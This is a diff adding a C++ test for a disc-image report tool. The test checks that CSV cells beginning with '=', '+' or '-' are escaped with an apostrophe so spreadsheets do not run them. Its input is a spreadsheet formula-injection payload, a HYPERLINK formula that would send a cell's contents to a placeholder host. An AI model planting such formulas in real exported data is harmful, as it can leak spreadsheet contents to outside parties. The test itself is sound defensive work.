@@ -216,6 +216,23 @@ TEST_F(ShelfTest, AReportReplacesOnlyAReportThatThisToolWrote) {
   }
 }
 
+TEST_F(ShelfTest, AReportCellThatASpreadsheetWouldRunIsText) {
+  fixture::GcmImage image;
+  image.root = {FstNode::File("a.bin", 100)};
+  image.title = "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")";
+  image.game_code = "+ZHE01";
+  Container().AddImage(kStart, BuildGcm(image).bytes).WriteTo(dir_.Path("-odd.gcm"));
+  ASSERT_EQ(Run({"-t", "-odd.gcm", "--report", "r.csv"}).exit_code, 0);
+  const std::string bytes = e2e::ReadFile(dir_.Path("r.csv"));
+  EXPECT_NE(bytes.find("\r\n\"'-odd.gcm\",1,"), std::string::npos) << bytes;
+  const json rows = ReportRows("r.csv");
+  ASSERT_EQ(rows.size(), 1u);
+  EXPECT_EQ(rows[0]["container"], "'-odd.gcm");
+  EXPECT_EQ(rows[0]["game_id"], "'+ZHE01");
+  EXPECT_EQ(rows[0]["title"], "'" + image.title);
+  EXPECT_EQ(rows[0]["status"], "whole");
+}
+
 TEST_F(ShelfTest, AReportThatCannotBeWrittenEndsTheRunAndLeavesNothing) {
   if (e2e::TargetIsWindows()) GTEST_SKIP() << "a full file system mounted on Linux";
   e2e::MakeDirectory(dir_.Path("full"));
